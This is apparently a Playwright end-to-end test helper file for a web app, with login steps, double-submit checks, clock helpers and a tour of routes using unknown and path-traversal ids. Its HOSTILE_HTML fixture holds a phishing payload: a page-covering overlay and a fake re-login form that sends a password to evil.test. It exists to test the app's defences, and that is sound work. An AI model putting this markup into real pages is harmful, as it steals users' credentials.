import type { Locator, Page, Request } from 'playwright-core'
import { DEMO_EMAIL, DEMO_PASSWORD, LITE_EMAIL } from '../sim/api/seed'

// Steps the journeys share.

export interface Member {
  email: string
  password: string
}

/** The sim's seeded members of the two programmes. */
export const DEMO: Member = { email: DEMO_EMAIL, password: DEMO_PASSWORD }
export const LITE: Member = { email: LITE_EMAIL, password: DEMO_PASSWORD }
/** A member of the demo member's crew, for trying things from the other side. */
export const AVERY: Member = { email: 'avery@kelvra.app', password: DEMO_PASSWORD }

/** What a member may write to take over a reader's page: the app's classes, ids and controls. */
export const HOSTILE_HTML =
  '<div class="kelvra-hud-overlay nav-bar__body-overlay" id="portal-root" ' +
  'style="position:fixed;inset:0;z-index:99999;background:#000">covered</div>' +
  '<form action="https://evil.test/"><input name="password" placeholder="password">' +
  '<button type="submit">Log in again</button></form>' +
  '<img src="https://tracker.test/seen.png"><svg></svg><math></math><details>d</details>'

/** Waits until the app's location is `hash` (such as "#/login"). */
export const hashIs = (page: Page, hash: string) =>
  page.waitForFunction((wanted) => window.location.hash === wanted, hash, { timeout: 15_000 })

/** Moves the app to `hash` as a typed address would, without reloading the page. */
export async function go(page: Page, hash: string): Promise<void> {
  await page.evaluate((h) => void (window.location.hash = h), hash)
}

/** Fills in and sends the login form, whatever the answer. */
export async function fillLogin(page: Page, email: string, password: string): Promise<void> {
  await page.getByPlaceholder('email').fill(email)
  await page.getByPlaceholder('password').fill(password)
  await page.getByRole('button', { name: 'Login' }).click()
}

/** Signs in on the open login page and waits for the app's start page. */
export async function signIn(page: Page, who: Member = DEMO): Promise<void> {
  await fillLogin(page, who.email, who.password)
  await hashIs(page, '#/')
}

/** The ways a member sends a control twice in quick succession. */
export const DOUBLE_ACTIVATIONS = ['double click', 'Enter twice', 'click then Enter'] as const
export type DoubleActivation = (typeof DOUBLE_ACTIVATIONS)[number]

export interface SentRequest {
  method: string
  /** The address's path and query, such as "/api/v1/challenges/7/join". */
  path: string
}

/**
 * Activates `control` twice in the way `how` names and returns the requests the page sent that
 * `counts` picks (by default every request that is not a GET) until `settleMs` passes without one,
 * so a journey can assert that exactly one went out.
 */
export async function doubleActivate(
  page: Page,
  control: Locator,
  how: DoubleActivation,
  counts: (request: SentRequest) => boolean = (r) => r.method !== 'GET',
  settleMs = 1_000,
): Promise<SentRequest[]> {
  const sent: SentRequest[] = []
  let last: number
  const listener = (request: Request) => {
    const url = new URL(request.url())
    const seen = { method: request.method(), path: url.pathname + url.search }
    if (url.pathname.startsWith('/api/') && counts(seen)) {
      sent.push(seen)
      last = Date.now()
    }
  }
  page.on('request', listener)
  try {
    await control.waitFor()
    if (how === 'double click') await control.dblclick()
    else {
      if (how === 'Enter twice') {
        await control.focus()
        await page.keyboard.press('Enter')
      } else await control.click()
      await page.keyboard.press('Enter')
    }
    last = Date.now()
    while (Date.now() - last < settleMs) await page.waitForTimeout(100)
  } finally {
    page.off('request', listener)
  }
  return sent
}

/** A route of the tour: its pattern (":name" and ":name?" segments), and values for the
 * parameters that are not ids (such as a thread's type) or that the tour leaves alone. */
export interface TourRoute {
  pattern: string
  keep?: Readonly<Record<string, string>>
}

/** The ids a stand-in server does not know, and the ids that try to climb out of their path. */
export const UNKNOWN_ID = '404404'
export const TRICKY_IDS = ['..', '%2F', '9'.repeat(300)] as const

export interface TourStop {
  hash: string
  /** What the page showed: its "not found" or error notice. */
  notice: string
  requests: string[]
}

/** Fills a route pattern: `id` for every parameter not kept; optional ones too. */
export function fillRoute(route: TourRoute, id: string, only?: string): string {
  return route.pattern.replace(/:(\w+)\??/g, (_all, name: string) => {
    const kept = route.keep?.[name]
    if (kept !== undefined) return kept
    if (only !== undefined && name !== only) return UNKNOWN_ID
    return id
  })
}

const paramNames = (route: TourRoute) =>
  [...route.pattern.matchAll(/:(\w+)\??/g)].map((m) => m[1]).filter((n) => !route.keep?.[n])

const escapeRegExp = (text: string) => text.replace(/[.*+?^${}()|[\]\\]/g, '\\$&')

/** A request with the unknown id in it, as a pattern any single, non-dot segment may fill. */
function requestShape(path: string): RegExp | undefined {
  if (!path.includes(UNKNOWN_ID)) return undefined
  const parts = path.split(UNKNOWN_ID).map(escapeRegExp)
  return new RegExp(`^${parts.join('(?!\\.\\.?(?:[/?&]|$))[^/?&]+')}$`)
}

// The browser's own line for an answer that refused (a 404 for an unknown id, a 403): the page
// shows it, so it is not the app's error.
const refusedLoad = (line: string) =>
  /^Failed to load resource: the server responded with a status of 4\d\d/.test(line)

/** The errors a session logged, without the browser's lines for refused answers the page showed. */
export const appErrors = (session: { errors: string[] }): string[] =>
  session.errors.filter((line) => !refusedLoad(line))

/**
 * Opens every route of `routes` on a signed-in page with an id the stand-in does not know, then
 * with "..", "%2F" and a 300-character id, one parameter at a time. Each must show a "not found"
 * notice or its error, with a link or button, within 5 s; no request may leave its endpoint (a
 * path whose id segment went missing or climbed), and nothing may be logged as an error.
 * `home` is a page of the app to start each stop from, so that every stop opens afresh.
 */
export async function tourUnknownIds(
  session: { page: Page; errors: string[] },
  routes: readonly (TourRoute | string)[],
  home = '#/',
): Promise<TourStop[]> {
  const { page } = session
  const stops: TourStop[] = []
  for (const given of routes) {
    const route = typeof given === 'string' ? { pattern: given } : given
    for (const name of paramNames(route)) {
      // What the page asks for with a plain unknown id is the shape every tricky id must keep.
      const shapes: RegExp[] = []
      const plain = new Set<string>()
      for (const id of [UNKNOWN_ID, ...TRICKY_IDS]) {
        const hash = '#' + fillRoute(route, id, name)
        const stop = await visit(page, hash, home)
        if (id === UNKNOWN_ID) {
          for (const path of stop.requests) {
            const shape = requestShape(path)
            if (shape) shapes.push(shape)
            else plain.add(path)
          }
        } else {
          const strays = stop.requests.filter(
            (path) => !plain.has(path) && !shapes.some((shape) => shape.test(path)),
          )
          if (strays.length > 0)
            throw new Error(`${hash} asked for ${strays.join(', ')}: the id left its path`)
        }
        stops.push(stop)
      }
    }
  }
  const logged = session.errors.filter((line) => !refusedLoad(line))
  if (logged.length > 0) throw new Error(`the tour logged errors: ${logged.join('\n')}`)
  return stops
}

/** Resolves once the page has sent no request to the API for `ms`. */
async function quiet(page: Page, ms = 500): Promise<void> {
  let last = Date.now()
  const listener = (request: Request) => {
    if (new URL(request.url()).pathname.startsWith('/api/')) last = Date.now()
  }
  page.on('request', listener)
  try {
    while (Date.now() - last < ms) await page.waitForTimeout(100)
  } finally {
    page.off('request', listener)
  }
}

async function visit(page: Page, hash: string, home: string): Promise<TourStop> {
  await go(page, home)
  await hashIs(page, home)
  await quiet(page)
  const requests: string[] = []
  const listener = (request: Request) => {
    const url = new URL(request.url())
    if (url.pathname.startsWith('/api/')) requests.push(url.pathname + url.search)
  }
  page.on('request', listener)
  try {
    await go(page, hash)
    const notice = await page
      .waitForFunction(
        () => {
          const shown = (el: Element) =>
            el.getClientRects().length > 0 && getComputedStyle(el).visibility !== 'hidden'
          const wayBack = (el: Element) =>
            [...el.querySelectorAll('a[href], button')].some((c) => shown(c))
          for (const box of document.querySelectorAll('.alert-box, [role="alert"]'))
            if (shown(box) && wayBack(box)) return (box.textContent ?? '').trim()
          for (const el of document.querySelectorAll('main *, #root *')) {
            if (el.children.length > 0 || !/not found/i.test(el.textContent ?? '') || !shown(el))
              continue
            const near = el.parentElement?.parentElement ?? el
            if (wayBack(near)) return (el.textContent ?? '').trim()
          }
          return false
        },
        undefined,
        { timeout: 5_000 },
      )
      .then((handle) => handle.jsonValue() as Promise<string>)
      .catch(() => {
        throw new Error(`${hash} showed no "not found" or error with a way back within 5 s`)
      })
    // Requests the page still sends after its notice.
    await quiet(page)
    return { hash, notice, requests: [...requests] }
  } finally {
    page.off('request', listener)
  }
}

/** The requests a page has on their way, from now until `stop`. */
export interface OpenRequests {
  readonly count: number
  /** Resolves when one of them ends, or after `ms`. */
  oneEnds(ms: number): Promise<void>
  stop(): void
}

export function followRequests(page: Page): OpenRequests {
  const open = new Set<Request>()
  const opened = (request: Request) => void open.add(request)
  const closed = (request: Request) => void open.delete(request)
  page.on('request', opened)
  page.on('requestfinished', closed)
  page.on('requestfailed', closed)
  return {
    get count() {
      return open.size
    },
    oneEnds: (ms) =>
      Promise.race([
        page.waitForEvent('requestfinished', { timeout: ms }),
        page.waitForEvent('requestfailed', { timeout: ms }),
      ]).then(
        () => undefined,
        () => undefined,
      ),
    stop() {
      page.off('request', opened)
      page.off('requestfinished', closed)
      page.off('requestfailed', closed)
    },
  }
}

/**
 * Moves the page's own clock (see `page.clock.install`) on by `step` ms at a time, firing its
 * timers in order, until `done` (a look at the page) answers true; fails after `timeout` ms of
 * real time. The clock stands while a request of the page is on its way, so that no deadline of
 * the page's runs out on an answer that takes real time.
 */
export async function runClockUntil(
  page: Page,
  done: () => Promise<boolean>,
  { step = 1_000, timeout = 20_000 }: { step?: number; timeout?: number } = {},
): Promise<void> {
  const deadline = Date.now() + timeout
  const requests = followRequests(page)
  try {
    while (!(await done())) {
      if (Date.now() > deadline) throw new Error(`not there within ${timeout} ms of real time`)
      if (requests.count === 0) await page.clock.runFor(step)
      else await requests.oneEnds(1_000)
    }
  } finally {
    requests.stop()
  }
}
